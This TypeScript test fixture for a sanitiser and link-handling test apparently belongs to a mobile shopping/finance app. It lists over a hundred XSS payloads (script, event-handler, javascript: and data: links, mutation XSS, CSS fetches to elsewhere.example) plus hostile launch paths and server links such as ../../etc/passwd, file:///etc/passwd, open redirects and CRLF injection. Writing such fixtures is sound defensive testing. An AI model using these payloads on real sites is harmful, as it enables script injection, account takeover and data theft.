/**
 * Hostile inputs for the HTML and link walks. `{n}` in a payload stands for the case's tag: it
 * goes into every marker and every foreign address, so that whatever a payload sets off is put
 * down to that case even when it arrives late. elsewhere.example stands for any other host: the
 * walks answer it themselves, nothing is sent.
 */

const b64 = (text: string) => Buffer.from(text).toString('base64')

type PayloadKind =
  | 'script'
  | 'handler'
  | 'script link'
  | 'mutation'
  | 'style'
  | 'meta'
  | 'srcdoc'
  | 'template'
  | 'foreign picture'
  | 'https picture'

export interface HtmlPayload {
  kind: PayloadKind
  html: string
  /**
   * Harmless when the browser parses it once: it is aimed at a filter that matches patterns or
   * parses twice. Every other payload, put in a page as it is, shows what the walks look for.
   */
  inert?: true
}

const INERT = true

const table: [PayloadKind, string, true?][] = [
  // Script elements, however spelled or wrapped.
  ['script', '<script>window.__xss="{n}"</script>'],
  ['script', '<SCRIPT SRC=http://elsewhere.example/x.js?c={n}></SCRIPT>'],
  ['script', '<script src="data:text/javascript,window.__xss=%22{n}%22"></script>'],
  ['script', '<scr<script>ipt>window.__xss="{n}"</scr</script>ipt>', INERT],
  ['script', '<svg><script>window.__xss="{n}"</script></svg>'],
  ['script', '<svg><script href="data:text/javascript,window.__xss=%22{n}%22"></script></svg>'],
  ['script', '<IMG """><SCRIPT>window.__xss="{n}"</SCRIPT>">'],
  ['script', '<<script>window.__xss="{n}";//<</script>'],
  // Event handlers.
  ['handler', '<img src=x onerror="window.__xss=\'{n}\'">'],
  ['handler', '<img src="/static/logo.png" onload="alert(\'{n}\')">'],
  ['handler', '<img/src/onerror=alert("{n}")>'],
  ['handler', '<img src=x:alert(alt) onerror=eval(src) alt="{n}">'],
  ['handler', '<svg onload="window.__xss=\'{n}\'"></svg>'],
  ['handler', '<svg/onload=alert("{n}")//', INERT],
  ['handler', '<svg><animate onbegin="alert(\'{n}\')" attributeName="x" dur="1s"></animate></svg>'],
  ['handler', '<svg><set onbegin="alert(\'{n}\')" attributeName="x" to="1"></set></svg>'],
  ['handler', '<body onload="alert(\'{n}\')"><p>body</p></body>', INERT],
  ['handler', '<details open ontoggle="alert(\'{n}\')"><summary>x</summary></details>'],
  ['handler', '<details ontoggle="window.__xss=\'{n}\'" open>y</details>'],
  ['handler', '<input autofocus onfocus="alert(\'{n}\')">'],
  ['handler', '<select autofocus onfocus="alert(\'{n}\')"></select>'],
  ['handler', '<textarea autofocus onfocus="alert(\'{n}\')"></textarea>'],
  ['handler', '<a href="#" autofocus onfocus="alert(\'{n}\')">focus</a>'],
  ['handler', '<video><source onerror="alert(\'{n}\')"></video>'],
  ['handler', '<audio src=x onerror="alert(\'{n}\')"></audio>'],
  ['handler', '<marquee onstart="alert(\'{n}\')">m</marquee>'],
  ['handler', '<div onmouseover="alert(\'{n}\')" onpointerdown="alert(\'{n}\')" style="height:40px">over</div>'],
  ['handler', '<p ONCLICK="print()" OnMouseEnter="confirm(\'{n}\')">cased</p>'],
  ['handler', '<div onanimationstart="alert(\'{n}\')" style="animation:spin 1s">anim</div>'],
  // javascript: and data: links on links, frames, forms and bases.
  ['script link', '<a href="javascript:alert(\'{n}\')">tap</a>'],
  ['script link', '<a href="JaVaScRiPt:window.__xss=\'{n}\'">tap</a>'],
  ['script link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(\'{n}\')">tap</a>'],
  ['script link', '<a href="java&#x09;script:alert(\'{n}\')">tap</a>'],
  ['script link', '<a href=" &#14; javascript:alert(\'{n}\')">tap</a>'],
  ['script link', '<a href="vbscript:msgbox(\'{n}\')">tap</a>'],
  ['script link', `<a href="data:text/html;base64,${b64('<script>alert(1)</script>')}#{n}">tap</a>`],
  ['script link', '<a href="data:image/svg+xml,<svg onload=alert(\'{n}\')>">svg</a>'],
  ['script link', '<iframe src="javascript:parent.__xss=\'{n}\'"></iframe>'],
  ['script link', '<iframe src="data:text/html,<script>parent.__xss=\'{n}\'</script>"></iframe>'],
  ['script link', '<object data="javascript:alert(\'{n}\')"></object>'],
  ['script link', '<object data="data:text/html,<script>alert(\'{n}\')</script>"></object>'],
  ['script link', '<embed src="javascript:alert(\'{n}\')">'],
  ['script link', `<embed src="data:image/svg+xml;base64,${b64('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')}#{n}">`],
  ['script link', '<form action="javascript:alert(\'{n}\')"><input type="submit" value="go"></form>'],
  ['script link', '<form><button formaction="javascript:alert(\'{n}\')">go</button></form>'],
  ['script link', '<base href="javascript:alert(\'{n}\')//"><a href="x">relative</a>'],
  ['script link', '<base href="http://elsewhere.example/base-{n}/"><img src="p.gif"><a href="q">q</a>'],
  ['script link', '<svg><a xlink:href="javascript:alert(\'{n}\')"><text x="10" y="20">svg link</text></a></svg>'],
  ['script link', '<svg><a href="javascript:alert(\'{n}\')"><circle r="20"></circle></a></svg>'],
  ['script link', '<math><a xlink:href="javascript:alert(\'{n}\')">math link</a></math>'],
  ['script link', '<math href="javascript:alert(\'{n}\')"><mi>x</mi></math>'],
  ['script link', '<isindex type=image src=1 onerror=alert("{n}")><isindex action="javascript:alert(\'{n}\')">'],
  // Mutation XSS: markup that changes meaning when the sanitised text is parsed again.
  ['mutation', '<svg></p><style><a id="</style><img src=1 onerror=alert(\'{n}\')>">'],
  ['mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(\'{n}\')></style></mglyph></table></mtext></math>'],
  ['mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(\'{n}\')>'],
  ['mutation', '<math><mi><form><mglyph><style></math><img src onerror=alert(\'{n}\')>'],
  ['mutation', '<svg><style><img src=x onerror="alert(\'{n}\')"></style></svg>'],
  ['mutation', '<xmp><p title="</xmp><img src=x onerror=alert(\'{n}\')>"></xmp>'],
  ['mutation', '<noembed><img title="</noembed><img src=x onerror=alert(\'{n}\')>"></noembed>'],
  ['mutation', '<textarea><img title="</textarea><img src=x onerror=alert(\'{n}\')>"></textarea>'],
  ['mutation', '<title><img src=x onerror="alert(\'{n}\')"></title>', INERT],
  ['mutation', '<!--<img src="--><img src=x onerror=alert(\'{n}\')//">'],
  ['mutation', '<a title="&lt;img src=x onerror=alert(\'{n}\')&gt;">entity</a>', INERT],
  ['mutation', '<svg><foreignObject><iframe onload="alert(\'{n}\')"></iframe></foreignObject></svg>'],
  ['mutation', '<svg><p><style><img src=x onerror=alert("{n}")></style></p></svg>'],
  ['mutation', '<table><tr><td><style><img src=x onerror=alert("{n}")></style></td></tr></table>'],
  // Template and noscript tricks.
  ['template', '<template><img src=x onerror="alert(\'{n}\')"></template>'],
  ['template', '<template><script>window.__xss="{n}"</script></template>'],
  ['template', '<template shadowrootmode="open"><img src=x onerror="alert(\'{n}\')"></template>'],
  ['template', '<div><template shadowrootmode="open"><style>:host{background:url(http://elsewhere.example/shadow.png?c={n})}</style></template></div>'],
  ['template', '<noscript><p title="</noscript><img src=x onerror=alert(\'{n}\')>"></noscript>', INERT],
  ['template', '<noscript><style></noscript><img src=x onerror="alert(\'{n}\')"></style></noscript>'],
  ['template', '<iframe><img src=x onerror="alert(\'{n}\')"></iframe>'],
  // srcdoc.
  ['srcdoc', '<iframe srcdoc="<script>parent.__xss=\'{n}\'</script>"></iframe>'],
  ['srcdoc', '<iframe srcdoc="&lt;img src=x onerror=parent.__xss=\'{n}\'&gt;"></iframe>'],
  ['srcdoc', '<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<img src=http://elsewhere.example/srcdoc.gif?c={n}>"></iframe>'],
  // Meta refresh and other head tags in the body.
  ['meta', '<meta http-equiv="refresh" content="0;url=javascript:alert(\'{n}\')">'],
  ['meta', '<meta http-equiv="refresh" content="0;url=http://elsewhere.example/refresh?c={n}">'],
  ['meta', '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'"><script>window.__xss="{n}"</script>'],
  ['meta', '<link rel="stylesheet" href="http://elsewhere.example/l.css?c={n}">'],
  ['meta', '<link rel="prefetch" href="https://elsewhere.example/prefetch?c={n}">'],
  // Style tricks that fetch.
  ['style', '<div style="background:url(http://elsewhere.example/bg.png?c={n})">bg</div>'],
  ['style', '<div style="background:url(https://elsewhere.example/bg.png?c={n})">bg https</div>'],
  ['style', '<div style="background-image: \\75 rl(https://elsewhere.example/esc.png?c={n})">escaped</div>'],
  ['style', '<div style="background:u/**/rl(https://elsewhere.example/comment.png?c={n})">comment</div>', INERT],
  ['style', '<div style="background-image:image-set(\'https://elsewhere.example/set.png?c={n}\' 1x)">set</div>'],
  ['style', '<div style="list-style:url(https://elsewhere.example/list.png?c={n})"><li>li</li></div>'],
  ['style', '<div style="border-image:url(https://elsewhere.example/border.png?c={n}) 30">border</div>'],
  ['style', '<div style="mask:url(https://elsewhere.example/mask.svg?c={n})">mask</div>'],
  ['style', '<style>@import "http://elsewhere.example/i.css?c={n}";</style>'],
  ['style', '<style>p{background:url(https://elsewhere.example/sheet.png?c={n})}</style><p>sheet</p>'],
  ['style', '<svg><style>@import url(http://elsewhere.example/svg.css?c={n});</style></svg>'],
  ['style', '<p style="width:expression(alert(\'{n}\'))">expression</p>'],
  ['style', '<div style="-moz-binding:url(http://elsewhere.example/b.xml?c={n}#x)">binding</div>'],
  // Pictures and media from other hosts.
  ['foreign picture', '<img src="http://elsewhere.example/p.gif?c={n}">'],
  ['foreign picture', '<img src="//elsewhere.example/relative.gif?c={n}">'],
  ['foreign picture', '<img src="http://127.0.0.1:1/port.gif?c={n}">'],
  ['foreign picture', '<img src="/static/logo.png" srcset="http://elsewhere.example/s.gif?c={n} 1x, https://elsewhere.example/s2.gif?c={n} 2x">'],
  ['foreign picture', '<picture><source srcset="http://elsewhere.example/ps.gif?c={n}"><img src="/static/logo.png"></picture>'],
  ['foreign picture', '<video poster="http://elsewhere.example/poster.png?c={n}"></video>'],
  ['foreign picture', '<video src="http://elsewhere.example/v.mp4?c={n}" autoplay muted></video>'],
  ['foreign picture', '<audio src="http://elsewhere.example/a.mp3?c={n}" autoplay></audio>'],
  ['foreign picture', '<svg><image href="http://elsewhere.example/svgimage.png?c={n}" width="10" height="10"></image></svg>'],
  ['foreign picture', '<svg><use xlink:href="http://elsewhere.example/sprite.svg?c={n}#a"></use></svg>'],
  ['foreign picture', '<table background="https://elsewhere.example/table.png?c={n}"><tr><td>t</td></tr></table>'],
  ['foreign picture', '<input type="image" src="http://elsewhere.example/input.png?c={n}">'],
  ['foreign picture', '<object data="http://elsewhere.example/o.swf?c={n}"></object>'],
  ['foreign picture', '<embed src="https://elsewhere.example/e.swf?c={n}">'],
  ['foreign picture', '<a ping="http://elsewhere.example/ping?c={n}" href="https://elsewhere.example/">ping</a>'],
  ['foreign picture', '<img src="https://elsewhere.example/ok.gif?c={n}" style="background:url(http://elsewhere.example/st.png?c={n})">'],
  // By default a picture from any https host is allowed (a setting can name the hosts).
  ['https picture', '<img src="https://elsewhere.example/p.gif?c={n}">'],
  ['https picture', '<p><img src="https://elsewhere.example/inline.jpg?c={n}" alt="商品" width="100"></p>'],
]

export const HTML_PAYLOADS: HtmlPayload[] = table.map(([kind, html, inert]) => (inert ? { kind, html, inert } : { kind, html }))

/** The payload with its tag put in; `{n}` may appear several times. */
export const tagged = (html: string, tag: string) => html.replaceAll('{n}', tag)

/** The tag found in what a payload set off (an address it wrote, a dialog's text), if any. */
export function tagOf(text: string): string | undefined {
  return /\b([a-z]\d+-\d+)\b/.exec(text)?.[1]
}

// ---- links ----------------------------------------------------------------------------------

/** Screens of the app that need a signed-in user and show it at once. */
const GUARDED = '/pages/grzx/Withdrawals/Withdrawals'

/**
 * `path` values of hostile launch addresses (`/?path=…&goods_id=…`), as they are put in the
 * address, percent signs and all.
 */
export const LAUNCH_PATHS: string[] = [
  '/pages/not/registered',
  '/pages/tabBar/home/home/../../../grzx/Withdrawals/Withdrawals',
  '/pages/../pages/grzx/Withdrawals/Withdrawals',
  '../../../../etc/passwd',
  '/pages/grzx/Withdrawals/..%2F..%2F..%2Fxtsz%2FaboutUs1682057945%2FaboutUs1682057945',
  'javascript:alert(1)',
  'javascript%3Aalert(1)',
  'JaVaScRiPt:window.__xss=1//',
  'data:text/html,%3Cscript%3Ealert(1)%3C/script%3E',
  '//elsewhere.example/pages/tabBar/home/home',
  '%2F%2Felsewhere.example%2F',
  'https://elsewhere.example/',
  'http://elsewhere.example/pages/grzx/Withdrawals/Withdrawals',
  '\\\\elsewhere.example\\pages',
  GUARDED,
  GUARDED.slice(1),
  `${GUARDED}%3Fx%3D1`,
  encodeURIComponent(GUARDED),
  encodeURIComponent(encodeURIComponent(GUARDED)),
  GUARDED.toUpperCase(),
  `${GUARDED}/`,
  `/${GUARDED}`,
  `${GUARDED}%00`,
  `${GUARDED}%20`,
  `%20${GUARDED}`,
  `${GUARDED};x=1`,
  `${GUARDED}%23frag`,
  GUARDED.replaceAll('/', '\\'),
  '/pages/grzx/bindBankCard/bindBankCard',
  '/pages/xtsz/system1682057944/system1682057944',
  '/pages/xtsz/accountCancellationSubmission1682057945/accountCancellationSubmission1682057945',
  '/pages/grzx/withdrawalDetermine/withdrawalDetermine?money=1',
  '/pages/user/index',
  '/pages/ｇｒｚｘ/Withdrawals/Withdrawals',
  '/pages/grzx/Withdrawals/Withdrawals%E2%80%AE',
  '/pages/%E4%BD%A0%E5%A5%BD/%F0%9F%98%80',
  '/pages/%E0%A4%A/bad-encoding',
  `/pages/${'a'.repeat(6000)}`,
  '<script>alert(1)</script>',
  '"><img src=x onerror=alert(1)>',
  '',
  '/',
  '/pages/kivo-built-in/web-view/web-view?webPath=javascript:alert(1)',
  '/pages/kivo-built-in/web-view/web-view?webPath=http%3A%2F%2Felsewhere.example%2F',
  '/pages/kivo-built-in/web-view/web-view?webPath=data:text/html,%3Cscript%3Ealert(1)%3C/script%3E',
  '/pages/kivo-built-in/web-view/web-view?webPath=%2F%2Felsewhere.example',
  '/pages/kivo-built-in/web-view/web-view?webPath=%ZZ',
  '/pages/kivo-built-in/web-view/web-view?webPath=https%3A%2F%2Felsewhere.example%2Fpage',
  '/pages/kivo-built-in/playVideo/playVideo?src=javascript:alert(1)',
  '/pages/kivo-built-in/playVideo/playVideo?src=http%3A%2F%2Felsewhere.example%2Fv.mp4',
]

/** `goods_id` values sent beside a launch path. */
export const LAUNCH_GOODS_IDS: string[] = ['1', '<img src=x onerror=alert(1)>', 'javascript:alert(1)', '%00', 'x'.repeat(3000), '%E4%BD%A0', '1&path=/pages/not/registered']

/**
 * Links a server hands over: hrefs inside server HTML, a notice's `href`, the about screen's
 * `link_address`. An https page is allowed, in the built-in web view.
 */
export const SERVER_LINKS: string[] = [
  'javascript:alert(1)',
  'JAVASCRIPT:window.__xss=1',
  ' javascript:alert(1)',
  'java\tscript:alert(1)',
  'vbscript:msgbox(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  '//elsewhere.example/',
  '///elsewhere.example/',
  '\\\\elsewhere.example/',
  'http://elsewhere.example/',
  'http://127.0.0.1:1/',
  'ftp://elsewhere.example/',
  'file:///etc/passwd',
  'blob:http://elsewhere.example/1',
  'https://elsewhere.example/allowed',
  'HTTPS://ELSEWHERE.EXAMPLE/upper',
  'https://user:pass@elsewhere.example/',
  'https://elsewhere.example/%0d%0aSet-Cookie:x=1',
  '/pages/not/registered',
  'pages/not/registered',
  '/pages/tabBar/home/home/../../../grzx/Withdrawals/Withdrawals',
  '/pages/../../../etc/passwd',
  '/pages/grzx/Withdrawals/Withdrawals',
  'pages/grzx/Withdrawals/Withdrawals',
  '/pages/grzx/Withdrawals/Withdrawals?token=x&back=javascript:alert(1)',
  '/pages/grzx/bindWx/bindWx',
  '/pages/xtsz/cardAndSafe1682057944/cardAndSafe1682057944',
  '/PAGES/GRZX/WITHDRAWALS/WITHDRAWALS',
  '/pages/ｇｒｚｘ/Withdrawals/Withdrawals',
  '/pages/tabBar/Financialposition/Financialposition',
  '/pages/tabBar/home/home?x=<script>',
  '/pages/kivo-built-in/web-view/web-view?webPath=javascript:alert(1)',
  '/pages/kivo-built-in/web-view/web-view?webPath=http%3A%2F%2Felsewhere.example%2F',
  '/pages/kivo-built-in/web-view/web-view?webPath=data%3Atext%2Fhtml%2C%3Cscript%3Ealert(1)%3C%2Fscript%3E',
  '/pages/kivo-built-in/web-view/web-view?webPath=https%3A%2F%2Felsewhere.example%2Fframe',
  '/pages/kivo-built-in/playVideo/playVideo?src=javascript:alert(1)',
  '/pages/kivo-built-in/playVideo/playVideo?src=http%3A%2F%2Felsewhere.example%2Fv.mp4',
  '#',
  '?path=/pages/grzx/Withdrawals/Withdrawals',
  '',
  ' ',
  'x'.repeat(5000),
  '%2Fpages%2Fgrzx%2FWithdrawals%2FWithdrawals',
]

/** Screens that act on the account as soon as they open: never opened signed in by a walk. */
export const ACTS_ON_OPEN = ['/pages/xtsz/accountCancellationSubmission1682057945/accountCancellationSubmission1682057945']
